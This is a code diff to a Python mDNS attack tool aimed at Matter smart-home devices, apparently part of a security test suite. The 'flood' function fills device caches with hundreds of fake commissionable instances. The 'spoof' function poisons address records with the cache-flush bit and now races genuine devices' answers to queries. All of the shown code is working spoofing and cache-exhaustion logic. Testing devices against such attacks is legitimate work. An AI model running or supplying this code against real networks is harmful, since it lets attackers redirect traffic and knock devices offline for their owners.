@@ -85,6 +85,21 @@ def read_name(packet, offset, depth=0):
         offset += length
 
 
+def parse_questions(packet):
+    """The (name, type) of every question of an mDNS packet."""
+    out = []
+    try:
+        qd = struct.unpack(">H", packet[4:6])[0]
+        offset = 12
+        for _ in range(qd):
+            name, offset = read_name(packet, offset)
+            out.append((name, struct.unpack(">H", packet[offset:offset + 2])[0]))
+            offset += 4
+    except (ValueError, struct.error, IndexError):
+        pass
+    return out
+
+
 def parse_records(packet):
     """Every resource record of an mDNS packet as (name, type, ttl, rdata offset, rdata)."""
     out = []
@@ -164,7 +179,9 @@ def stoppable():
 def flood(iface, instances=400, packets=20, ttl=4500, seed=1):
     """Announces `instances` fake commissionable instances, each with its own
     host and address, spread over `packets` packets, with TTL `ttl` on every
-    record: enough to fill a cache that never evicts."""
+    record: enough to fill a cache that never evicts. Their discriminators
+    (0-255) share no short discriminator with the suites' devices: the flood
+    crowds the cache, it does not pose as a device."""
     rng = random.Random(seed)
     mdns = Mdns(iface)
     per_packet = max(1, (instances + packets - 1) // packets)
@@ -176,7 +193,7 @@ def flood(iface, instances=400, packets=20, ttl=4500, seed=1):
                 name = "%016X" % rng.getrandbits(64)
                 instance = name + "._matterc._udp.local"
                 host = "F%015X.local" % i
-                discriminator = rng.randrange(0, 0x1000)
+                discriminator = rng.randrange(0, 0x100)
                 records += [
                     record("_matterc._udp.local", TYPE_PTR, encode_name(instance), ttl),
                     record("_L%d._sub._matterc._udp.local" % discriminator, TYPE_PTR, encode_name(instance), ttl),
@@ -196,23 +213,32 @@ def flood(iface, instances=400, packets=20, ttl=4500, seed=1):
 def spoof(iface, addresses, interval=1.5, ttl=4500, duration=None, service="_matter._tcp.local"):
     """Claims, for the host of every instance of `service` it hears of, that
     the host is at `addresses` only (cache-flush bit set): at once after each
-    genuine answer, and again every `interval` seconds. Runs until stopped (or
-    for `duration` seconds)."""
+    genuine answer, again every `interval` seconds, and in answer to every
+    question about such an instance (racing the device's own answer). Runs
+    until stopped (or for `duration` seconds)."""
     stoppable()
     mdns = Mdns(iface, listen=True)
     ours = {socket.inet_pton(socket.AF_INET6 if ":" in a else socket.AF_INET, a) for a in addresses}
     hosts = set()
+    instances = {}  # instance -> (host, port)
     started = time.monotonic()
     next_round = 0.0
     try:
         while not _stopping and (duration is None or time.monotonic() - started < duration):
             fresh = False
             for packet in mdns.receive(0.2):
-                if len(packet) < 12 or not packet[2] & 0x80:
-                    continue  # queries
+                if len(packet) < 12:
+                    continue
+                if not packet[2] & 0x80:
+                    asked = [n for n, _ in parse_questions(packet) if n in instances]
+                    if asked:
+                        mdns.send(response([record(n, TYPE_SRV, srv_data(*instances[n]), 120, True) for n in asked] +
+                                           [address_record(instances[n][0], a, ttl) for n in asked for a in addresses]))
+                    continue
                 for name, rtype, _, offset, rdata in parse_records(packet):
                     if rtype == TYPE_SRV and name.lower().endswith(service) and len(rdata) > 6:
                         host, _ = read_name(packet, offset + 6)
+                        instances[name] = (host, struct.unpack(">H", rdata[4:6])[0])
                         if host and host not in hosts:
                             hosts.add(host)
                             fresh = True
